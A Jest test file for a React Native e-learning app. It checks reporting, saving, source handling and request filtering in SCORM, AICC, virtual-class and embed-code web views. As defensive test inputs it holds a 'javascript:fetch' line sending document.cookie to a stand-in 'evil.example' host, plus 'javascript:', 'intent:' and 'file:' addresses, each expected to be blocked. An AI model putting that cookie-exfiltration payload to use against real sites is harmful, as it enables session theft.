/*
 * Draws the web-based lesson players and reads the props that reach the native web view, since no
 * page really loads in a test. It covers when a lesson is reported or saved, which address or HTML
 * the view is given, and which loads its request check lets through. The load tests call the
 * view's own callback with made-up requests and compare the answers in order.
 */
import { render, screen } from '@testing-library/react-native';
import Aicc from './Aicc';
import ClassVirtual from './ClassVirtual';
import HtmlView from './HtmlView';
import IframeView from './IframeView';
import ScormView from './ScormView';

jest.mock('../../res/FontAwesome5', () => () => null);

/**
 * Looks the host view up afresh at each call, so the props are those of the latest draw. The query
 * throws unless exactly one web view is on screen.
 */
const page = () => screen.UNSAFE_getByType('RNCWebView' as never);

describe('each web lesson reports when first shown and when its lesson changes', () => {
  test.each([
    ['SCORM', ScormView],
    ['AICC', Aicc],
    ['virtual class', ClassVirtual],
    ['HTML snippet', IframeView],
  ])('%s', (_name, View) => {
    const postProcessVideo = jest.fn();
    const { rerender } = render(
      <View id={1} link="https://x.vn/a" postProcessVideo={postProcessVideo} />,
    );
    // A redraw with the same id must not report again, even though the parent has rendered; only
    // the new id below brings the count to 2.
    rerender(<View id={1} link="https://x.vn/a" postProcessVideo={postProcessVideo} />);
    expect(postProcessVideo).toHaveBeenCalledTimes(1);
    rerender(<View id={2} link="https://x.vn/b" postProcessVideo={postProcessVideo} />);
    expect(postProcessVideo).toHaveBeenCalledTimes(2);
  });

  test('HTML lesson', () => {
    const postProcessVideo = jest.fn();
    // The content is the same for both ids, so the second report can only come from the changed
    // contentId.
    const lesson = (contentId: number) => ({
      contentId,
      contentConfig: '<h3>Checklist</h3><ul><li>Rửa tay 20 giây</li></ul>',
    });
    const { rerender } = render(<HtmlView data={lesson(1)} postProcessVideo={postProcessVideo} />);
    // The snippet's text is found as native text, so this lesson is checked by its content and not
    // through page().
    expect(screen.getByText('Rửa tay 20 giây')).toBeTruthy();
    rerender(<HtmlView data={lesson(2)} postProcessVideo={postProcessVideo} />);
    expect(postProcessVideo).toHaveBeenCalledTimes(2);
  });
});

test('a SCORM package saves its learn time when it is taken away, and lets media play inline', () => {
  const onLearnSave = jest.fn();
  const { unmount } = render(
    <ScormView id={5} link="https://x.vn/scorm" onLearnSave={onLearnSave} />,
  );
  expect(page().props).toMatchObject({
    source: { uri: 'https://x.vn/scorm' },
    allowsFullscreenVideo: false,
    allowsInlineMediaPlayback: true,
  });
  // Showing the package saves nothing; the single save comes with the unmount.
  expect(onLearnSave).not.toHaveBeenCalled();
  unmount();
  expect(onLearnSave).toHaveBeenCalledTimes(1);
});

// The view's own check sees every load (nothing is handed to another app by the library's
// whitelist), and keeps the lesson's content where it belongs.
const loads = (requests: { url: string; isTopFrame: boolean }[]) => {
  // These props belong to the view drawn by the calling test, so render has to come before loads.
  const { originWhitelist, onShouldStartLoadWithRequest, allowFileAccess } = page().props;
  expect(originWhitelist).toEqual(['*']);
  expect(allowFileAccess).toBe(false);
  return requests.map((request) => onShouldStartLoadWithRequest(request));
};

test("on a phone a SCORM package stays on its own site, and a script, a file or another app's address goes nowhere", () => {
  render(<ScormView id={5} link="https://x.vn/scorm/index.html" />);
  // The frame matters as much as the address: another site passes inside a frame (second request)
  // but is refused as the top page (third). The "javascript:" and "intent:" addresses are refused
  // as top pages too.
  expect(
    loads([
      { url: 'https://x.vn/scorm/page2.html', isTopFrame: true },
      { url: 'https://cdn.example/player.html', isTopFrame: false },
      { url: 'https://elsewhere.example/', isTopFrame: true },
      { url: 'javascript:alert(1)', isTopFrame: true },
      { url: 'intent://x#Intent;end', isTopFrame: true },
    ]),
  ).toEqual([true, true, false, false, false]);
});

test('an embed code keeps to its text and lets only its web frames load', () => {
  render(<IframeView id={5} link='<iframe src="https://x.vn/embed/1"></iframe>' />);
  // Here the top frame may hold only the snippet's own document, which loads as about:blank. The
  // same site is therefore accepted inside a frame and refused as the top page, and a file address
  // is refused even inside a frame.
  expect(
    loads([
      { url: 'about:blank', isTopFrame: true },
      { url: 'https://x.vn/embed/1', isTopFrame: false },
      { url: 'https://x.vn/watch?v=1', isTopFrame: true },
      { url: 'file:///sdcard/x', isTopFrame: false },
    ]),
  ).toEqual([true, true, false, false]);
});

test('a SCORM address that is not a web page loads a blank page', () => {
  render(<ScormView id={5} link="javascript:fetch('https://evil.example/'+document.cookie)" />);
  // The view still gets a valid source, so the lesson draws an empty page instead of running the
  // text as a script.
  expect(page().props.source).toEqual({ uri: 'about:blank' });
});

test('an AICC page opens its HTML5 player with the LMS flag', () => {
  render(<Aicc id={5} link="https://x.vn/aicc/story_unsupported.html" />);
  // Two changes are made to the address: the page name is swapped and "?lms=1" is added.
  expect(page().props.source).toEqual({ uri: 'https://x.vn/aicc/story_html5.html?lms=1' });
});

test('a meeting page loads without the blanks around its address, as a desktop browser, with no file access', () => {
  render(<ClassVirtual id={5} link="  https://meet.x.vn/room/1 " />);
  // toMatchObject compares only the props named here, so others may change without failing the
  // test. The whitelist is a list of schemes, unlike the single "*" the loads helper expects of
  // the SCORM and snippet views.
  expect(page().props).toMatchObject({
    source: { uri: 'https://meet.x.vn/room/1' },
    userAgent: expect.stringContaining('Macintosh'),
    allowsInlineMediaPlayback: true,
    mediaCapturePermissionGrantType: 'grantIfSameHostElsePrompt',
    allowFileAccess: false,
    allowUniversalAccessFromFileURLs: false,
    originWhitelist: ['https://*', 'http://*', 'sms://*'],
  });
});

test('an HTML snippet is shown as a page of its own', () => {
  render(<IframeView id={5} link='<iframe src="https://x.vn/embed/1"></iframe>' />);
  // The source carries html and no uri: the embed code itself is the document, and its iframe then
  // loads the address.
  expect(page().props.source).toEqual({ html: '<iframe src="https://x.vn/embed/1"></iframe>' });
});
